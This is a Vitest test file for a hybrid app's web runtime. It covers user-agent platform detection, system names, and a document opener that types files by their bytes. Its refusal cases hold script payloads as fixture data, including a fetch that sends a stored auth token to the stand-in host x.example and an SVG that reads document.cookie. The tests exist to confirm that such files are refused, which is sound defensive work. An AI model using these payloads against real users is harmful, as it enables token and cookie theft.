import { afterEach, describe, expect, it, vi } from 'vitest'
import { createWebRuntime, platformFromUserAgent, systemName } from './runtime'
import { createFileRegistry } from './registry'

describe('platformFromUserAgent', () => {
  it.each([
    ['Mozilla/5.0 (Linux; Android 13; 22081212C) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Mobile Safari/537.36', 'android'],
    ['Mozilla/5.0 (Linux; U; android 9; zh-cn) AppleWebKit/534.30 Version/4.0 Mobile Safari/534.30', 'android'],
    ['Mozilla/5.0 (iPhone; CPU iPhone OS 17_4 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Mobile/15E148 Safari/604.1', 'ios'],
    ['Mozilla/5.0 (iPad; CPU OS 16_6 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Mobile/15E148', 'ios'],
    ['Mozilla/5.0 (iPod touch; CPU iPhone OS 12_5 like Mac OS X) AppleWebKit/605.1.15', 'ios'],
    ['Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) HeadlessChrome/120.0 Safari/537.36', 'devtools'],
    ['Mozilla/5.0 (Macintosh; Intel Mac OS X 10_15_7) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.4 Safari/605.1.15', 'devtools'],
    ['', 'devtools'],
  ])('%s → %s', (ua, name) => {
    expect(platformFromUserAgent(ua)).toBe(name)
  })
})

describe('systemName', () => {
  it.each([
    ['android', 'Android 13', 'Android 13'],
    ['android', '13', 'Android 13'],
    ['ios', '17.2', 'iOS 17.2'],
    ['ios', 'iOS 17.2', 'iOS 17.2'],
    ['unknown', '', 'unknown'],
  ])('%s with version %j reads %j', (os, version, out) => {
    expect(systemName(os, version)).toBe(out)
  })
})

describe('web runtime on the plugins loaded at first use', () => {
  it('answers the device and system records', async () => {
    const rt = createWebRuntime(() => 'android')
    rt.firstScreenShown()
    const device = await rt.deviceInfo()
    expect(typeof device.uuid).toBe('string')
    expect(device.uuid).not.toBe('')
    const sys = await rt.systemInfo()
    expect(sys.platform).toBe('android')
    await expect(rt.lockOrientation('portrait-primary')).resolves.toBeUndefined()
  })
})

describe('a downloaded document in a browser', () => {
  afterEach(() => {
    vi.restoreAllMocks()
  })

  const bytes = (text: string) => Uint8Array.from(text, (c) => c.charCodeAt(0))

  /** The file as the server answered it, opened: what the new tab was given, if anything. */
  async function open(body: string, servedAs: string) {
    const files = createFileRegistry()
    const path = files.add(new Blob([bytes(body)], { type: servedAs }))
    const made = vi.spyOn(URL, 'createObjectURL')
    const tab = vi.spyOn(window, 'open').mockReturnValue({} as Window)
    const done = createWebRuntime(() => 'android', files).openDocument(path)
    const result = await done.then(() => 'opened', (e: unknown) => (e instanceof Error ? e.message : String(e)))
    const blob = made.mock.calls.at(-1)?.[0] as Blob | undefined
    return {
      result,
      opened: tab.mock.calls.map(([url]) => url),
      made: made.mock.results.map((r) => r.value as string),
      type: blob?.type,
      bytes: blob ? new Uint8Array(await blob.arrayBuffer()) : undefined,
    }
  }

  it.each([
    ['a PDF served as HTML', '%PDF-1.7\n<script>x</script>', 'text/html', 'application/pdf'],
    ['a PNG served as a download', '\x89PNG\r\n\x1a\n\0\0\0\rIHDR', 'application/octet-stream', 'image/png'],
    ['a JPEG served without a type', '\xff\xd8\xff\xe0\0\x10JFIF', '', 'image/jpeg'],
    ['a GIF', 'GIF89a\x01\0\x01\0', 'image/gif', 'image/gif'],
    ['a WebP served as SVG', 'RIFF\x24\0\0\0WEBPVP8 ', 'image/svg+xml', 'image/webp'],
  ])('%s opens in a new tab, typed by its bytes', async (_what, body, servedAs, type) => {
    const r = await open(body, servedAs)
    expect(r.result).toBe('opened')
    expect(r.opened).toEqual([r.made.at(-1)])
    expect(r).toMatchObject({ type, bytes: bytes(body) })
  })

  it.each([
    ['an HTML page that reads the storage', '<!doctype html><script>fetch("//x.example/?" + localStorage.getItem("CapacitorStorage.token"))</script>', 'text/html'],
    ['an SVG picture with a script', '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.cookie)</script></svg>', 'image/svg+xml'],
    ['an HTML page served as a PDF', '<html><body onload="alert(1)">', 'application/pdf'],
    ['a RIFF that is no WebP', 'RIFF\x24\0\0\0WAVEfmt ', 'image/webp'],
    ['an empty file', '', 'application/pdf'],
  ])('%s is refused: no tab opens', async (_what, body, servedAs) => {
    const r = await open(body, servedAs)
    expect(r.result).toBe('openDocument:fail neither a PDF nor a picture')
    expect(r.opened).toEqual([])
  })

  it('lets the blocked tab’s address go', async () => {
    const files = createFileRegistry()
    const path = files.add(new Blob([bytes('%PDF-1.4')]))
    vi.spyOn(window, 'open').mockReturnValue(null)
    const revoked = vi.spyOn(URL, 'revokeObjectURL')
    await expect(createWebRuntime(() => 'android', files).openDocument(path)).rejects.toThrow('openDocument:fail blocked')
    expect(revoked).toHaveBeenCalledTimes(1)
  })
})
